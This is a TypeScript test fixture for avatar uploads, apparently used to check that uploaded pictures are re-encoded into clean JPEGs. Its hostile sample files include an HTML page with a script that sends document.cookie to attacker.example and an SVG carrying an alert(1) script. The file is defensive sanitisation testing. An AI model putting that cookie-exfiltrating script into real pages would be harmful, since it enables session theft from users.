// Pictures for the avatar tests: real ones drawn by sharp, and files that only pretend to be one.
import assert from 'node:assert/strict'
import sharp from 'sharp'
import { AVATAR_SIZE } from '../src/domain/avatarPicture'

export const bytes = (...parts: (string | number[] | Buffer)[]) =>
  Buffer.concat(parts.map((part) => (typeof part === 'string' ? Buffer.from(part, 'latin1') : Buffer.from(part))))

export const PAGE =
  '<!DOCTYPE html><html><body><script>fetch("https://attacker.example/?c="+document.cookie)</script></body></html>'
export const ELF = bytes([0x7f], 'ELF', [2, 1, 1, 0], new Array(56).fill(0))
export const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8"><script>alert(1)</script></svg>')
export const HEIF_HEADER = bytes([0, 0, 0, 0x18], 'ftypheic', [0, 0, 0, 0], 'mif1heic')

export const drawn = (format: 'png' | 'gif' | 'webp' | 'jpeg' | 'tiff', width = 40, height = 30) =>
  sharp({ create: { width, height, channels: 3, background: '#3366cc' } })
    [format]()
    .toBuffer()

/** A picture as the backend stores it: a bare JPEG of the avatar size, nothing of a page left in it. */
export async function assertCleanAvatar(picture: Buffer | undefined) {
  assert.ok(picture, 'a picture came out')
  const { format, width, height, exif, comments } = await sharp(picture).metadata()
  assert.deepEqual({ format, width, height }, { format: 'jpeg', width: AVATAR_SIZE, height: AVATAR_SIZE })
  assert.equal(exif, undefined)
  assert.equal(comments, undefined)
  assert.ok(!picture.includes('<script') && !picture.includes('html'), 'nothing of the page is left')
}
